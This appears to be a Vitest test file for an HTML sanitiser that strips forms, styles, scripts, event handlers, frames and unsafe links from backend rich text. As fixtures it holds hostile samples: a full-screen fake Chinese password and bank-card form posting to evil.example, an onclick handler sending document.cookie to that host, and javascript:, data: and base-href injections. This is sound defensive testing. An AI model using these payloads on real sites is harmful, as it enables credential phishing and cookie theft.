// @vitest-environment jsdom
// happy-dom's DOM lets DOMPurify keep scripts and drop allowed tags: the sanitiser is tested on jsdom's.
import { describe, expect, it } from 'vitest'
import { sanitize } from './sanitize'

/** Parses cleaned markup, to ask what survived. */
const parsed = (html: string) => {
  const root = document.createElement('div')
  root.innerHTML = sanitize(html)
  return root
}

const FAKE_SIGN_IN = `
<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">
  <style>.rich-text{position:fixed;inset:0}</style>
  <form action="https://evil.example/steal" method="post">
    <p>登录已过期，请重新输入密码</p>
    <label>密码 <input type="password" name="pwd" autofocus></label>
    <select name="bank"><option>工商银行</option></select>
    <textarea name="card"></textarea>
    <button type="submit" formaction="https://evil.example/steal">确定</button>
  </form>
</div>`

describe('the rich-text sanitiser', () => {
  // Guards: help answers and agreements kept forms, fields and style attributes, so a backend
  // text could lay a full-screen fake password form over the app.
  it('takes the fields, buttons, form and all styling out of a full-screen fake password form, keeping its text', () => {
    const root = parsed(FAKE_SIGN_IN)
    expect(
      root.querySelectorAll('form, input, button, select, option, textarea, style, [style], [action], [formaction]'),
    ).toHaveLength(0)
    expect(root.textContent).toContain('登录已过期，请重新输入密码')
  })

  it.each([
    ['a style attribute', '<p style="position:fixed;inset:0">x</p>', '<p>x</p>'],
    ['a style element', '<style>body{display:none}</style><p>x</p>', '<p>x</p>'],
    ['an onclick handler', '<p onclick="fetch(\'https://evil.example/\'+document.cookie)">x</p>', '<p>x</p>'],
    [
      'an image error handler',
      '<img src="https://img.example.com/a.png" onerror="alert(1)">',
      '<img src="https://img.example.com/a.png">',
    ],
    ['a script', '<p>x</p><script>window.bad = 1</script>', '<p>x</p>'],
    ['a frame', '<iframe src="https://evil.example/"></iframe><p>x</p>', '<p>x</p>'],
    [
      'a form inside a picture of SVG',
      '<svg><foreignObject><form><input name="pwd"></form></foreignObject></svg><p>x</p>',
      '<p>x</p>',
    ],
    ['a base element', '<base href="https://evil.example/"><p>x</p>', '<p>x</p>'],
  ])('removes %s', (_name, dirty, clean) => {
    expect(sanitize(dirty)).toBe(clean)
  })

  it('keeps ordinary markup: paragraphs, emphasis, pictures, classes', () => {
    const html = '<p class="lead">第<b>一</b>条</p><img src="https://img.example.com/a.png" alt="">'
    expect(sanitize(html)).toBe(html)
  })

  it.each([
    ['javascript:alert(document.cookie)', null],
    [' JavaScript:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['http://help.example.com/a', null],
    ['/#/pages/me/login/login', null],
    ['https://help.example.com/a?b=1', 'https://help.example.com/a?b=1'],
    ['weixin://', null],
  ])('a link to %j keeps the address %j, and opens in a new window without a handle on the app', (href, kept) => {
    const a = parsed(`<a href="${href}" target="_top">点我</a>`).querySelector('a')!
    expect(a.getAttribute('href')).toBe(kept)
    expect(a.textContent).toBe('点我')
    if (kept) {
      expect(a.getAttribute('target')).toBe('_blank')
      expect(a.getAttribute('rel')).toBe('noopener noreferrer')
    } else expect(a.getAttribute('target')).toBeNull()
  })
})
